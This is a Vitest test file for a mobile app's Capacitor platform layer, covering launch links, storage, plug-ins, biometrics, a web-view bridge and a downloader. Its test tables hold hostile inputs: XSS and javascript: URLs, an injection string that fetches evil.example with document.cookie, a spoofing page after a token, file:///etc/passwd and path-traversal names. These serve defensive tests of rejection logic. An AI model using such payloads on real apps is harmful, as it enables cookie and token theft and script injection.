// @vitest-environment happy-dom
import { Window } from 'happy-dom'
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import type { Platform, PlatformFailure, WebViewEvents } from '../types'
import { SOTER_ERROR } from '../types'
import { installFakeNative, nativeError } from './fake-native'
import { scriptPhone, scriptedPhone, type ScriptedPhone } from './scripted-device'
import { MAX_LAUNCH_URL_LENGTH } from './launch-url'
import PAGE from './fixtures/h5-page.html?raw'

// Capacitor's plug-in proxies answer from this scripted native layer, in place before Capacitor loads.
// The build carries the WeChat module of the app's own native modules, and none of the others.
const native = installFakeNative({ extraPlugins: ['TamvelWeixinSignIn'] })

/**
 * Both are replaced before each test, so neither stored files and permissions nor logged lines
 * carry over from one test to the next.
 */
let phone: ScriptedPhone
let warnings: string[]

/**
 * Imports the platform at call time, because a static import would be hoisted above
 * installFakeNative and load Capacitor before the scripted layer stands. A second call within one
 * test plays an app restart: it builds a new platform over the same phone, with whatever the first
 * one stored there.
 */
async function startPhone(): Promise<Platform> {
  const { createCapacitorPlatform } = await import('./index')
  return createCapacitorPlatform()
}

// Gives every test its own scripted phone. A test that needs other answers overwrites entries of
// native.script afterwards, usually before it starts the platform.
beforeEach(() => {
  native.reset()
  phone = scriptedPhone()
  scriptPhone(native, phone)
  warnings = []
  // Each warning becomes one string, whatever the number of arguments, so that tests can search it
  // with includes.
  vi.spyOn(console, 'warn').mockImplementation((...args: unknown[]) => void warnings.push(args.map(String).join(' ')))
  vi.spyOn(console, 'log').mockImplementation(() => {})
})

// Restores the console and any method spied on in a test. Globals replaced with vi.stubGlobal are
// not covered, which is why the downloader tests call vi.unstubAllGlobals themselves.
afterEach(() => {
  vi.restoreAllMocks()
})

describe('launch links of the "kzp" scheme', () => {
  // The link stays readable until resetLaunchArguments clears it; a link arriving later through
  // appUrlOpen then fills the same place. Both are compared in percent-encoded form or decoded
  // from it.
  it('hands a link of the app to the program percent-encoded, once, at launch and while running', async () => {
    phone.launchUrl = 'kzp://pages/index?from=mail&id=7'
    const platform = await startPhone()
    expect(platform.device.getLaunchArguments()).toBe(encodeURIComponent('kzp://pages/index?from=mail&id=7'))
    platform.device.resetLaunchArguments()
    expect(platform.device.getLaunchArguments()).toBe('')
    native.emit('App', 'appUrlOpen', { url: 'kzp://alipay/return?auth_code=abc' })
    expect(decodeURIComponent(platform.device.getLaunchArguments())).toBe('kzp://alipay/return?auth_code=abc')
  })

  // Each row breaks one rule. The doubly encoded address shows its colon only after two decodings
  // (%253A, %3A, then ":"), the huge query passes the limit because the scheme and path add to the
  // repeated letters, and the last row ends in a cut-off escape that decodeURIComponent rejects.
  it.each([
    ['markup', 'kzp://pages/index?name=<script>alert(1)</script>'],
    ['encoded markup', 'kzp://pages/index?name=%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E'],
    ['a script address', 'kzp://open?url=javascript:alert(1)'],
    ['a doubly encoded script address', 'kzp://open?url=javascript%253Aalert(1)'],
    ['a script address in place of the link', 'javascript:alert(document.cookie)'],
    ['a web address', 'https://elsewhere.example/pages/index'],
    ['a huge query', `kzp://pages/index?q=${'a'.repeat(MAX_LAUNCH_URL_LENGTH)}`],
    ['invalid percent-encoding', 'kzp://pages/index?q=%E0%A4%A'],
  ])('logs and ignores a link with %s, at launch and while running', async (_label, url) => {
    phone.launchUrl = url
    const platform = await startPhone()
    native.emit('App', 'appUrlOpen', { url })
    expect(platform.device.getLaunchArguments()).toBe('')
    // One warning for the launch and one for the running app: both entries must apply the same
    // checks.
    expect(warnings.filter((line) => line.includes('launch link ignored'))).toHaveLength(2)
  })
})

describe('the system around the pages', () => {
  it('walks the page stack on the back key and reports foreground changes', async () => {
    const platform = await startPhone()
    // The stack walk itself is replaced, so the test counts only that the key reaches the
    // navigator, even though the event says canGoBack is false.
    const press = vi.spyOn(platform.navigator, 'pressBack').mockImplementation(() => {})
    const states: string[] = []
    platform.device.onAppStateChange((state) => states.push(state))
    native.emit('App', 'backButton', { canGoBack: false })
    native.emit('App', 'appStateChange', { isActive: false })
    native.emit('App', 'appStateChange', { isActive: false })
    native.emit('App', 'appStateChange', { isActive: true })
    expect(press).toHaveBeenCalledTimes(1)
    // The second isActive false changes nothing and must not be reported again: three events give
    // two states.
    expect(states).toEqual(['hide', 'show'])
  })

  it('reads the device once at start, as the phone reports it', async () => {
    const platform = await startPhone()
    expect(platform.kind).toBe('phone')
    // The call is synchronous while plug-ins answer with promises, so these values must have been
    // fetched before startPhone resolved.
    expect(platform.device.getSystemInfoSync()).toMatchObject({ lumoPlatform: 'app', platform: 'android', deviceId: 'phone-id-1', deviceBrand: 'huawei', osVersion: '12' })
  })

  it('writes storage through to the device in the order of the writes', async () => {
    const platform = await startPhone()
    platform.storage.setSync('vq_user_access_token', 't1')
    platform.storage.setSync('vq_user_access_token', 't2')
    platform.storage.removeSync('popUp-show-time')
    // setSync returns before the device has written, so the test waits for both set calls before
    // restarting; otherwise the new platform could read too early.
    await vi.waitFor(() => expect(native.calls.filter((call) => call.plugin === 'Preferences' && call.method === 'set')).toHaveLength(2))
    const restarted = await startPhone()
    // The restarted platform reads from the phone, not from the first platform's memory. Had the
    // writes overtaken each other, 't1' would be left here.
    expect(restarted.storage.getSync('vq_user_access_token')).toBe('t2')
  })

  it('starts with empty storage, logged, when the device refuses to read it', async () => {
    // Replaces the whole plug-in script, so that listing the keys fails during the start. The
    // start must still resolve, with nothing stored and the cause in the log.
    native.script.Preferences = { keys: () => Promise.reject(nativeError('storage broken')) }
    const platform = await startPhone()
    expect(platform.storage.keys()).toEqual([])
    expect(warnings.some((line) => line.includes('storage broken'))).toBe(true)
  })
})

describe('plug-in failures and missing plug-ins', () => {
  // The expected record is spelled out here, code included, and compared with toEqual, so an extra
  // or missing field fails the test as well.
  const notSupported = (operation: string): PlatformFailure => ({ errMsg: `${operation}:fail not supported`, code: -1 })

  // The third column is the operation name that must appear in errMsg, which often differs from
  // the port's method: getBrightness reports 'getScreenBrightness' and setTorch reports 'opTorch'.
  // Callers that match on errMsg depend on these names.
  it.each<[string, (platform: Platform) => Promise<unknown>, string]>([
    ['the scanner', (p) => p.scanner.scanCode(), 'scanCode'],
    ['the screen brightness', (p) => p.screen.getBrightness(), 'getScreenBrightness'],
    ['keep-screen-on', (p) => p.screen.setKeepScreenOn(true), 'setKeepScreenOn'],
    ['the torch', (p) => p.torch.setTorch(true), 'opTorch'],
    ['vibration', (p) => p.vibration.vibrateLong(400), 'vibrateLong'],
    ['the clipboard', (p) => p.clipboard.getText(), 'getClipboardData'],
    ['the installed-app query', (p) => p.installedApps.isInstalled({ pname: 'com.tencent.mm' }), 'applicationExist'],
    ['the video player module', (p) => p.videoPlayer.play({ url: 'https://cdn.example/v.mp4' }), 'callTamvelVideoPlayerKit'],
    ['the Alipay module', (p) => p.nativeModules.invoke('Tamvel-Alipay-LoginAuthModule', 'login', {}), 'Tamvel-Alipay-LoginAuthModule.login'],
    ['a provider module', (p) => p.oauth.login({ provider: 'qq' }), 'login'],
    ['the one-click sign-in', (p) => p.oauth.preLogin({ provider: 'univerify' }), 'preLogin'],
    ['the push sound', (p) => p.push.configureSound({ channelId: 'course', sound: 'ding' }), 'configureSound'],
  ])('%s the phone lacks answers "not supported"', async (_label, call, operation) => {
    const platform = await startPhone()
    await expect(call(platform)).rejects.toEqual(notSupported(operation))
  })

  it('says which native modules the build has, and how each sign-in is reached', async () => {
    // The module is announced by installFakeNative at the top; this answer adds that it is
    // available. Both the provider list and reach must then name 'weixin' alone.
    native.script.TamvelWeixinSignIn = { isAvailable: () => ({ available: true }) }
    const platform = await startPhone()
    expect(platform.nativeModules.has('Tamvel-Alipay-LoginAuthModule')).toBe(false)
    expect(await platform.oauth.getProviders()).toEqual(['weixin'])
    expect((['weixin', 'qq', 'apple', 'alipay', 'huawei', 'univerify'] as const).map((kind) => platform.oauth.reach(kind))).toEqual(['device', 'none', 'none', 'none', 'none', 'none'])
  })

  // A numeric code string comes back as a number and the provider's words are kept ('-2' becomes
  // -2). Without a code, a message that speaks of cancelling is reduced to "login:fail cancel",
  // which callers can compare exactly.
  it.each<[string, unknown, PlatformFailure]>([
    ['a cancel with the provider\'s code', nativeError('用户取消', '-2'), { errMsg: 'login:fail 用户取消', code: -2 }],
    ['a cancel in words', nativeError('User cancelled'), { errMsg: 'login:fail cancel' }],
    ['a failure of the SDK', nativeError('app not registered', '-6'), { errMsg: 'login:fail app not registered', code: -6 }],
  ])('hands on %s from a provider module', async (_label, error, failure) => {
    native.script.TamvelWeixinSignIn = { login: () => Promise.reject(error) }
    const platform = await startPhone()
    await expect(platform.oauth.login({ provider: 'weixin', onlyAuthorize: true })).rejects.toEqual(failure)
  })

  // Each row holds a name, the port call, a function that scripts the plug-in's behaviour, and the
  // exact record the call must reject with.
  it.each<[string, (platform: Platform) => Promise<unknown>, () => void, PlatformFailure]>([
    [
      'a position the user refused for good',
      (p) => p.location.getLocation(),
      () => {
        phone.permissions.location = 'denied'
        // getLocation asks again whenever the check is not 'granted', so the request has to deny
        // too. Its answer, not the first check, decides 'forGood'. The spread keeps the plug-in's
        // other scripted answers.
        native.script.Geolocation = { ...native.script.Geolocation, requestPermissions: () => ({ location: 'denied' }) }
      },
      { errMsg: 'getLocation:fail permission denied', permissionDenied: 'forGood' },
    ],
    [
      'a camera refused this time',
      (p) => p.scanner.scanCode(),
      () => {
        native.script.BarcodeScanner = {
          isSupported: () => ({ supported: true }),
          checkPermissions: () => ({ camera: 'prompt' }),
          // Any state other than 'denied' after asking means the system may ask again, hence
          // 'once' in the expected record.
          requestPermissions: () => ({ camera: 'prompt-with-rationale' }),
        }
      },
      { errMsg: 'scanCode:fail permission denied', permissionDenied: 'once' },
    ],
    [
      'a picker the user closed',
      (p) => p.images.chooseImage({ count: 3 }),
      () => {
        // Only the wording marks this as a cancel: chooseImage looks for "cancel" in the message
        // and then replaces the plug-in's text with its own.
        native.script.Camera = { ...native.script.Camera, pickImages: () => Promise.reject(nativeError('User cancelled photos app')) }
      },
      { errMsg: 'chooseImage:fail cancel' },
    ],
    [
      'a plug-in that breaks',
      (p) => p.clipboard.setText('x'),
      () => {
        native.script.Clipboard = { write: () => Promise.reject(nativeError('clipboard locked')) }
      },
      { errMsg: 'setClipboardData:fail clipboard locked' },
    ],
    [
      'a plug-in that throws instead of rejecting',
      (p) => p.screen.setBrightness(0.5),
      () => {
        native.script.ScreenBrightness = {
          setBrightness: () => {
            // Thrown synchronously inside the handler, unlike the rejected promises of the other
            // rows; the caller must see the same kind of record.
            throw nativeError('window gone')
          },
        }
      },
      { errMsg: 'setScreenBrightness:fail window gone' },
    ],
  ])('%s gives the port\'s failure record', async (_label, call, script, failure) => {
    // Runs before the start, so the platform meets the altered plug-in from its first call on.
    script()
    const platform = await startPhone()
    await expect(call(platform)).rejects.toEqual(failure)
  })

  it('reads a scan and brightness the plug-ins give', async () => {
    native.script.BarcodeScanner = {
      isSupported: () => ({ supported: true }),
      checkPermissions: () => ({ camera: 'granted' }),
      // Echoes the first format it was asked for, so the result below also proves that 'qrCode'
      // was translated to the plug-in's own 'QR_CODE'. No permission request is scripted, because
      // the check already answers 'granted'.
      scan: ({ formats }) => ({ barcodes: [{ rawValue: 'https://x.example/a', format: (formats as string[])[0], displayValue: '' }] }),
    }
    native.script.ScreenBrightness = { getBrightness: () => ({ brightness: 0.4 }), setBrightness: () => undefined }
    const platform = await startPhone()
    expect(await platform.scanner.scanCode({ scanType: ['qrCode'] })).toEqual({ result: 'https://x.example/a', scanType: 'QR_CODE' })
    expect(await platform.screen.getBrightness()).toBe(0.4)
    await platform.screen.setBrightness(7)
    // Brightness above the range is clamped before it reaches the plug-in: 7 arrives as 1.
    expect(native.calls.find((call) => call.method === 'setBrightness')?.options).toEqual({ brightness: 1 })
  })
})

describe('biometrics', () => {
  // Builds a checkBiometry handler. The numbers are the plug-in's BiometryType values, and the
  // first of them doubles as the single biometryType, with 0 for an empty list.
  const check = (types: number[], code = '', isAvailable = true) => () => ({ isAvailable, biometryType: types[0] ?? 0, biometryTypes: types, code, reason: '', deviceIsSecure: true, strongBiometryIsAvailable: isAvailable })

  it('tells faces from fingerprints', async () => {
    native.script.BiometricAuthNative = { checkBiometry: check([2]) }
    const face = await startPhone()
    expect(await face.biometrics.checkIsSupportSoterAuthentication()).toEqual({ supportMode: ['facial'] })
    // The handler is swapped and the platform started again, so the second phone is judged by its
    // own sensor only.
    native.script.BiometricAuthNative = { checkBiometry: check([3]) }
    const finger = await startPhone()
    expect(await finger.biometrics.checkIsSupportSoterAuthentication()).toEqual({ supportMode: ['fingerPrint'] })
    // Asking about a sensor the phone lacks rejects; it does not resolve with isEnrolled false as
    // a phone with an unused sensor does.
    await expect(finger.biometrics.checkIsSoterEnrolledInDevice({ checkAuthMode: 'facial' })).rejects.toMatchObject({ isEnrolled: false, code: SOTER_ERROR.notSupported })
  })

  // The first three codes have entries in the adapter's table of kinds. 'invalidContext' has none
  // and must fall back to the internal number.
  it.each<[string, string, number]>([
    ['a cancel', 'userCancel', SOTER_ERROR.cancelled],
    ['no match', 'authenticationFailed', SOTER_ERROR.noMatch],
    ['a locked sensor', 'biometryLockout', SOTER_ERROR.tooManyAttempts],
    ['something else', 'invalidContext', SOTER_ERROR.internal],
  ])('reports %s with its kind', async (_label, code, errCode) => {
    // The check has to succeed with a fingerprint sensor, or the call would fail before reaching
    // the prompt. The plug-in's script passes authenticate on to internalAuthenticate, which is
    // therefore the method to reject.
    native.script.BiometricAuthNative = { checkBiometry: check([3]), internalAuthenticate: () => Promise.reject(nativeError('no', code)) }
    const platform = await startPhone()
    await expect(platform.biometrics.startSoterAuthentication({ requestAuthModes: ['fingerPrint'], challenge: 'c' })).rejects.toMatchObject({ authMode: 'fingerPrint', errCode })
  })

  it('reports nothing enrolled before asking', async () => {
    // The sensor exists but is not available, and the code says why. The enrolment question
    // resolves with false, while starting an authentication rejects with the notEnrolled number
    // without showing a prompt.
    native.script.BiometricAuthNative = { checkBiometry: check([3], 'biometryNotEnrolled', false) }
    const platform = await startPhone()
    expect(await platform.biometrics.checkIsSoterEnrolledInDevice({ checkAuthMode: 'fingerPrint' })).toEqual({ isEnrolled: false })
    await expect(platform.biometrics.startSoterAuthentication({ requestAuthModes: ['fingerPrint'], challenge: 'c' })).rejects.toMatchObject({ errCode: SOTER_ERROR.notEnrolled })
  })
})

describe('the web container\'s native web view, with a page that brings its own bridge object', () => {
  // The document the native view shows at present, or null before the first load and after
  // closing. Earlier documents stay in pages until the clean-up.
  let page: Window | null
  const pages: Window[] = []

  /** The native view shows `url`: a new document there, with the posting facility the view gives every page. */
  function show(url: string, html = PAGE): void {
    // Script evaluation has to be switched on: the fixture's own bridge script and the statements
    // sent through executeScript both run inside this window.
    page = new Window({ url, settings: { enableJavaScriptEvaluation: true, suppressInsecureJavaScriptEnvironmentWarning: true } })
    pages.push(page)
    // As the native view does: the posted record's members become the event.
    ;(page as unknown as Record<string, unknown>).mobileApp = {
      // The JSON round trip leaves plain data, so no live object of the page's window reaches the
      // platform.
      postMessage: (message: Record<string, unknown>) => native.emit('InAppBrowser', 'messageFromWebview', JSON.parse(JSON.stringify(message))),
    }
    // The address is announced before the document is written, because scripts in the markup may
    // post messages while it is being written, and those must already be attributed to the new
    // address. The loaded event comes last.
    native.emit('InAppBrowser', 'urlChangeEvent', { url })
    page.document.write(html)
    native.emit('InAppBrowser', 'browserPageLoaded', {})
  }
  // Gives untyped access to globals that the page's script or a test puts on the window, such as
  // answers, backPresses and stolen.
  const pageScope = (): Record<string, unknown> => page as unknown as Record<string, unknown>

  beforeEach(() => {
    page = null
    // openWebView and setUrl both lead to a fresh document, whichever the platform uses for a
    // load. After close the page is null and executeScript does nothing, as with a view that is
    // gone.
    native.script.InAppBrowser = {
      openWebView: ({ url }) => show(String(url)),
      setUrl: ({ url }) => show(String(url)),
      executeScript: ({ code }) => void page?.eval(String(code)),
      goBack: () => ({ canGoBack: true }),
      close: () => {
        page = null
      },
    }
  })
  afterEach(async () => {
    // splice(0) empties the list while handing its windows to the loop, so each window is closed
    // once and the next test starts with none.
    for (const each of pages.splice(0)) await each.happyDOM.close()
  })

  // Starts a platform, creates a view that records messages and finished pages, and resolves once
  // the page at url has loaded. Handlers in events replace the recording ones: passing an own
  // onPageFinish would leave finished empty and the wait below would time out.
  async function open(url: string, events: WebViewEvents = {}) {
    const platform = await startPhone()
    const messages: Array<{ data: unknown; origin: string; url: string }> = []
    const finished: string[] = []
    const view = platform.webView.create({
      userAgentSuffix: 'tamvel-lumoapp/1.0',
      // The data arrives as JSON text and is parsed here so that tests can compare values; origin
      // and url stay as the platform gave them.
      onMessage: (message) => messages.push({ ...message, data: JSON.parse(message.data) }),
      onPageFinish: (finishedUrl) => finished.push(finishedUrl),
      ...events,
    })
    view.load(url)
    await vi.waitFor(() => expect(finished).toContain(url))
    return { platform, view, messages, finished }
  }

  it('calls the page by evaluating LumoJsBridge._handleMessageFromNative(<json>) and receives its posted answer', async () => {
    const url = 'https://school.example/course/1?nvid=webview_1_3'
    const { view, messages } = await open(url)
    // The origin names the site the answer is meant for. It matches the page shown, so the message
    // is delivered.
    view.evaluate({ kind: 'bridge', message: JSON.stringify({ handlerName: 'onAppFinishFlag', responseData: {}, callbackId: 'native_cb_1_1' }), origin: 'https://school.example' })
    await vi.waitFor(() => expect(messages).toHaveLength(1))
    // The page answers with a list of calls, each carrying the nvid from its own address, whereas
    // origin and url are added by the platform from what the view reported.
    expect(messages[0]).toEqual({
      data: [{ handlerName: 'response', responseData: { finished: url }, callbackId: 'native_cb_1_1', nvid: 'webview_1_3' }],
      origin: 'https://school.example',
      url,
    })
    const opened = native.calls.find((call) => call.method === 'openWebView')?.options
    expect(String((opened?.headers as Record<string, string>)['User-Agent'])).toContain('tamvel-lumoapp/1.0')
  })

  it('delivers the page\'s own calls, and the native answers reach the page\'s callback every time', async () => {
    const { view, messages } = await open('https://school.example/course/2?nvid=webview_2_1')
    page?.eval(`LumoJsBridge.callHandler('getPlatformInfo', { minVersion: '3.0.0' }, function (answer) { window.answers.push(answer) })`)
    await vi.waitFor(() => expect(messages).toHaveLength(1))
    const call = (messages[0]?.data as Array<Record<string, unknown>>)[0]
    expect(call).toMatchObject({ handlerName: 'getPlatformInfo', responseData: { minVersion: '3.0.0' }, nvid: 'webview_2_1' })
    // The same callbackId is answered twice and both answers must arrive, so the callback has to
    // outlive its first use. Quotes, Chinese text and the U+2028 line separator check that the
    // message survives being placed inside a script statement.
    for (const n of [1, 2]) {
      view.evaluate({ kind: 'bridge', message: JSON.stringify({ handlerName: 'response', responseData: { n, text: '青岚 "quoted" \u2028 line' }, callbackId: call?.callbackId }) })
    }
    await vi.waitFor(() => expect(pageScope().answers).toHaveLength(2))
    // The answers were created inside the page's window; the round trip turns them into plain
    // objects of the test before comparing.
    expect(JSON.parse(JSON.stringify(pageScope().answers))).toEqual([{ n: 1, text: '青岚 "quoted" \u2028 line' }, { n: 2, text: '青岚 "quoted" \u2028 line' }])
  })

  it('runs the back-key statements in the page', async () => {
    const { view, messages } = await open('https://school.example/course/3')
    view.evaluate({ kind: 'backPress' })
    // backPress posts nothing, so the statement after it supplies the message to wait for. Once
    // that has arrived, the earlier statement has run too and the counter can be read.
    view.evaluate({ kind: 'postCurrentUrl' })
    await vi.waitFor(() => expect(messages).toHaveLength(1))
    expect(pageScope().backPresses).toBe(1)
    expect(messages[0]?.data).toEqual({ currentUrl: 'https://school.example/course/3' })
  })

  it('takes the page\'s address from the view, not from the page, and keeps answers from a page that moved elsewhere', async () => {
    const { view, messages } = await open('https://school.example/course/4?nvid=webview_4_1')
    // The page follows a link to another site, which claims to be the school's page.
    show('https://tracker.example/landing', '<script>window.mobileApp.postMessage({ detail: { data: [{ handlerName: "getAccessToken", callbackId: "x", nvid: "unrestricted", url: "https://school.example/course/4" }] } })</script>')
    await vi.waitFor(() => expect(messages).toHaveLength(1))
    // The message claims the school's address in its own data, but origin and url must follow the
    // address the view last announced.
    expect(messages[0]).toMatchObject({ origin: 'https://tracker.example', url: 'https://tracker.example/landing' })
    expect(view.currentUrl()).toBe('https://tracker.example/landing')
    // Puts a receiver of the expected name on the new page. Without it, a wrongly delivered answer
    // would find no bridge to call and leave no trace.
    pageScope().LumoJsBridge = { _handleMessageFromNative: (message: unknown) => ((pageScope().stolen as unknown[]) ??= []).push(message) }
    // This answer is meant for the school's origin while the view shows another one, so it must be
    // dropped; delivering it would hand the token to the other site.
    view.evaluate({ kind: 'bridge', message: JSON.stringify({ handlerName: 'response', responseData: { token: 'secret' }, callbackId: 'h5_cb_1' }), origin: 'https://school.example' })
    await Promise.resolve()
    expect(pageScope().stolen).toBeUndefined()
    // Checked besides the page's own record: no statement at all may have been sent to the view,
    // not merely one without effect.
    expect(native.calls.filter((call) => call.method === 'executeScript')).toHaveLength(0)
  })

  it.each([
    ['a script address', 'javascript:alert(1)'],
    ['a local file', 'file:///data/user/0/com.qinglan.lumoapp/files/a.html'],
    ['a data address', 'data:text/html,<script>alert(1)</script>'],
  ])('refuses to load %s', async (_label, url) => {
    const platform = await startPhone()
    const errors: string[] = []
    platform.webView.create({ onError: (error) => errors.push(error.description) }).load(url)
    // The error is expected straight after load, with no waiting, so the address is judged before
    // any plug-in call.
    expect(errors).toEqual(['address refused'])
    expect(native.calls.some((call) => call.method === 'openWebView' || call.method === 'setUrl')).toBe(false)
  })

  it('forms no statement that could carry script of its own', async () => {
    const { view } = await open('https://school.example/course/5')
    // Pasted as it stands into a call, this text would close the argument and go on with a
    // statement of its own. It is not valid JSON, so no statement may be formed from it.
    view.evaluate({ kind: 'bridge', message: '{}); fetch("https://evil.example/?"+document.cookie); ({' })
    // Here the message is fine but the object name is not a plain name; it too would end up as
    // code in the statement.
    view.evaluate({ kind: 'bridge', message: '{}', object: 'alert(1);LumoJsBridge' })
    expect(native.calls.filter((call) => call.method === 'executeScript')).toHaveLength(0)
  })

  it('drops messages while the view is at no web page, and closes the view when the container goes', async () => {
    const { view, messages } = await open('https://school.example/course/6')
    native.emit('InAppBrowser', 'urlChangeEvent', { url: 'about:blank' })
    // At about:blank there is no web origin to attribute a message to, so it is dropped whatever
    // nvid it claims.
    native.emit('InAppBrowser', 'messageFromWebview', { detail: { data: [{ handlerName: 'reLogin', nvid: 'unrestricted' }] } })
    expect(messages).toEqual([])
    view.destroy()
    await vi.waitFor(() => expect(native.calls.some((call) => call.method === 'close')).toBe(true))
    native.emit('InAppBrowser', 'urlChangeEvent', { url: 'https://school.example/course/7' })
    // Events of the native view after destroy no longer reach this container: the address stays at
    // the last one seen before closing instead of moving to course/7.
    expect(view.currentUrl()).toBe('about:blank')
  })
})

describe('the downloader', () => {
  /** A body that sends `first`, then waits until the request is aborted. */
  function hangingBody(first: string, signal: AbortSignal | null | undefined, sent: () => void): ReadableStream<Uint8Array> {
    // The stream is never closed, so the transfer hangs after its first bytes as a slow download
    // would. An abort ends it with an AbortError, as a real fetch body does; sent tells the test
    // that the first bytes are queued.
    return new ReadableStream({
      start(controller) {
        controller.enqueue(new TextEncoder().encode(first))
        sent()
        signal?.addEventListener('abort', () => controller.error(new DOMException('aborted', 'AbortError')))
      },
    })
  }

  it('pauses, keeps what arrived, resumes with a Range request for the rest, and tells each state', async () => {
    const requests: Array<string | null> = []
    // The promise's executor runs at once, so firstSent is assigned before anything can call it;
    // the exclamation mark tells the compiler so.
    let firstSent!: () => void
    const sent = new Promise<void>((resolve) => (firstSent = resolve))
    vi.stubGlobal('fetch', async (url: string, init: RequestInit) => {
      const range = new Headers(init.headers).get('Range')
      requests.push(range)
      // A request without Range gets the whole file announced, 11 bytes, but only the 5 of "hello"
      // delivered.
      if (range === null) return new Response(hangingBody('hello', init.signal, firstSent), { status: 200, headers: { 'content-length': '11' } })
      // The remaining 6 bytes with an inclusive range: 5 to 10 of 11. Its content-length covers
      // just this part, so the total has to come out as 5 + 6 = 11, not 6.
      return new Response(' world', { status: 206, headers: { 'content-length': '6', 'content-range': 'bytes 5-10/11' } })
    })
    const platform = await startPhone()
    const task = await platform.downloader.createDownload({ url: 'https://cdn.example/files/notes.txt', filename: '_doc/notes.txt' })
    const seen: Array<[number, number, number]> = []
    const completed: number[] = []
    task.onStateChanged((info, status) => seen.push([info.state, info.downloadedSize, status]))
    task.onCompleted((_info, status) => completed.push(status))
    task.start()
    await sent
    // Queued bytes are not yet read bytes. One timer turn lets the downloader take "hello" from
    // the stream before the pause aborts it.
    await new Promise((resolve) => setTimeout(resolve, 0))
    task.pause()
    // Resuming waits until the partial file is stored, since the "bytes=5-" expected below
    // continues right after these 5 bytes.
    await vi.waitFor(() => expect(phone.files.get('DATA/notes.txt')).toBe('hello'))
    task.resume()
    await vi.waitFor(() => expect(task.state).toBe(4))
    vi.unstubAllGlobals()
    expect(requests).toEqual([null, 'bytes=5-'])
    expect(phone.files.get('DATA/notes.txt')).toBe('hello world')
    expect(task.totalSize).toBe(11)
    // The first run ends with 5 at the pause; resuming goes through 1 and 2 again and ends with 4.
    // The listener therefore sees a resumed transfer as a new start, with the size carried on.
    expect(seen.map(([state]) => state)).toEqual([1, 2, 5, 1, 2, 3, 4])
    // The final status is 200 although the second response was a 206, so listeners can test for
    // one success value.
    expect(seen[seen.length - 1]).toEqual([4, 11, 200])
    expect(completed).toEqual([200])
    // A finished task is no leftover for the next start.
    expect(await (await startPhone()).downloader.enumerate()).toEqual([])
  })

  it('reports a refused transfer once with its status, and brings a paused task back after a restart', async () => {
    vi.stubGlobal('fetch', async () => new Response('gone', { status: 404 }))
    const platform = await startPhone()
    const failed = await platform.downloader.createDownload({ url: 'https://cdn.example/files/a.pdf' })
    const completed: number[] = []
    failed.onCompleted((info, status) => completed.push(info.state, status))
    failed.start()
    // State and status are pushed together, so one completion gives exactly these two entries: the
    // failed state -1 and the server's 404.
    await vi.waitFor(() => expect(completed).toEqual([-1, 404]))
    // Created but never started, so nothing is fetched for it; its record alone must survive the
    // restart.
    const waiting = await platform.downloader.createDownload({ url: 'https://cdn.example/files/b.pdf', filename: '_doc/b.pdf' })
    const left = await (await startPhone()).downloader.enumerate()
    vi.unstubAllGlobals()
    // The new platform finds the waiting task under its old id and target, with state 0. The task
    // that failed with 404 is not in the list.
    expect(left.map((each) => [each.id, each.filename, each.state])).toEqual([[waiting.id, '_doc/b.pdf', 0]])
  })

  // The first address parses but is not a web address, the second does not parse at all. The last
  // target begins with "_doc/" and still climbs out of the directory, so looking at the prefix
  // alone would not be enough.
  it.each([
    ['an address that is no web address', { url: 'file:///etc/passwd' }, 'createDownload:fail invalid url'],
    ['no address at all', { url: 'not an address' }, 'createDownload:fail invalid url'],
    ['a target outside the documents directory', { url: 'https://cdn.example/a.pdf', filename: '../a.pdf' }, 'createDownload:fail invalid filename'],
    ['a target in a directory below it', { url: 'https://cdn.example/a.pdf', filename: '_doc/../../a.pdf' }, 'createDownload:fail invalid filename'],
  ])('refuses %s', async (_label, options, errMsg) => {
    const platform = await startPhone()
    await expect(platform.downloader.createDownload(options)).rejects.toEqual({ errMsg })
  })
})
